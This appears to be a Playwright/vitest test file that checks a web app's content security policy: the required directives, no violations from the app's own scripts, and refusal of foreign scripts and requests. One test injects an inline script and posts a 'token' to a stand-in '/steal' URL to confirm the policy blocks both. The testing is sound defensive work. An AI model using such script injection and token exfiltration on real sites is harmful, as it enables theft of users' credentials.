// The web server's content security policy in a real browser: the pages run
// with their own inline scripts and reach the stand-ins, while a script put
// into the page by anyone else, and a request to a server nobody configured,
// are refused.
import type { Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import {
  emojiFaceLoaded,
  newAppContext,
  signInScreen,
  signInThroughProvider,
  useStackAndBrowser,
} from "./app-page";

const suite = useStackAndBrowser({ persons: 3 });

/**
 * Holds plain strings because evaluate can only hand serialisable data from the page to the test.
 */
interface Violation {
  directive: string;
  blocked: string;
}

/** Collects the page's policy violations from before its first script runs. */
async function openWatched(path = "/"): Promise<Page> {
  // Each call makes its own context, so no session or list carries over between tests; the caller
  // closes it through page.context().
  const context = await newAppContext(suite.browser, suite.stack);
  await context.addInitScript(() => {
    const seen: Violation[] = [];
    // The global name and the listener share one array, so later violations appear in it without
    // further work. The script runs again in each new document, so a navigation starts an empty
    // list.
    (globalThis as unknown as { __violations: Violation[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (event) => {
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
    });
  });
  const page = await context.newPage();
  await page.goto(new URL(path, suite.stack.webUrl).href);
  return page;
}

/**
 * Gives a copy of the list as it stands at the call, so callers first wait for the thing that
 * could have caused a violation.
 */
const violations = (page: Page) =>
  page.evaluate(() => (globalThis as unknown as { __violations: Violation[] }).__violations);

describe("content security policy", () => {
  it("is sent with every page, naming the configured servers and no unsafe inline scripts", async () => {
    const response = await fetch(new URL("/contacts", suite.stack.webUrl));
    // A missing header becomes an empty string, so the checks fail with a readable message.
    const policy = response.headers.get("content-security-policy") ?? "";
    expect(policy).toContain("default-src 'self'");
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'none'");
    // Demands at least one hash and allows nothing but hashes between 'self' and the semicolon.
    expect(policy).toMatch(/script-src 'self'( 'sha256-[A-Za-z0-9+/]+=*')+;/);
    // The space after the name keeps script-src from matching a longer name such as
    // script-src-elem.
    const directive = (name: string) =>
      policy.split("; ").find((part) => part.startsWith(`${name} `)) ?? "";
    expect(directive("script-src")).not.toContain("unsafe");
    const connect = directive("connect-src");
    for (const server of [suite.stack.contactsUrl, suite.stack.directoryUrl, suite.stack.issuer]) {
      expect(connect).toContain(new URL(server).origin);
    }
  });

  it("runs the pages' own inline scripts: the screen comes up with no violation", async () => {
    const page = await openWatched("/contacts");
    await page.waitForSelector(signInScreen("ready"));
    // Read only after the ready screen has appeared, by which time the page's start-up scripts
    // have had their chance to run.
    expect(await violations(page)).toEqual([]);
    await page.context().close();
  });

  it("lets the signed-in app read from the servers with no violation", async () => {
    const page = await openWatched("/contacts");
    // Begun before the sign-in, since the first list may be answered before that helper returns.
    const personsRead = page.waitForResponse(
      (response) =>
        response.url().startsWith(`${suite.stack.contactsUrl}/api/persons`) && response.ok(),
    );
    await signInThroughProvider(page, suite.stack);
    await personsRead;
    // The top bar's symbols come from the app's own font files.
    await emojiFaceLoaded(page);
    expect(await violations(page)).toEqual([]);
    await page.context().close();
  });

  it("refuses an inline script put into the page, and a request to another server", async () => {
    const page = await openWatched("/");
    await page.waitForSelector(signInScreen("ready"));
    // An inline script runs as soon as it is appended if the policy lets it, so the flag it would
    // set is a direct test.
    await page.evaluate(() => {
      const script = document.createElement("script");
      script.textContent = "globalThis.__injected = true;";
      document.head.append(script);
    });
    // The event arrives after the append, so it is waited for. It names script-src-elem, the
    // effective directive, though the policy itself states script-src.
    await page.waitForFunction(() =>
      (globalThis as unknown as { __violations: Violation[] }).__violations.some(
        (v) => v.directive === "script-src-elem",
      ),
    );
    expect(await page.evaluate(() => "__injected" in globalThis)).toBe(false);

    // Both outcomes become strings, so a rejected fetch does not make evaluate throw.
    const sent = await page.evaluate(() =>
      fetch("http://127.0.0.1:9/steal", { method: "POST", body: "token" }).then(
        () => "sent",
        () => "refused",
      ),
    );
    expect(sent).toBe("refused");
    // A fetch also rejects when no server answers, so only this entry shows that the policy
    // stopped the request.
    expect(await violations(page)).toContainEqual({
      directive: "connect-src",
      blocked: "http://127.0.0.1:9/steal",
    });
    await page.context().close();
  });
});
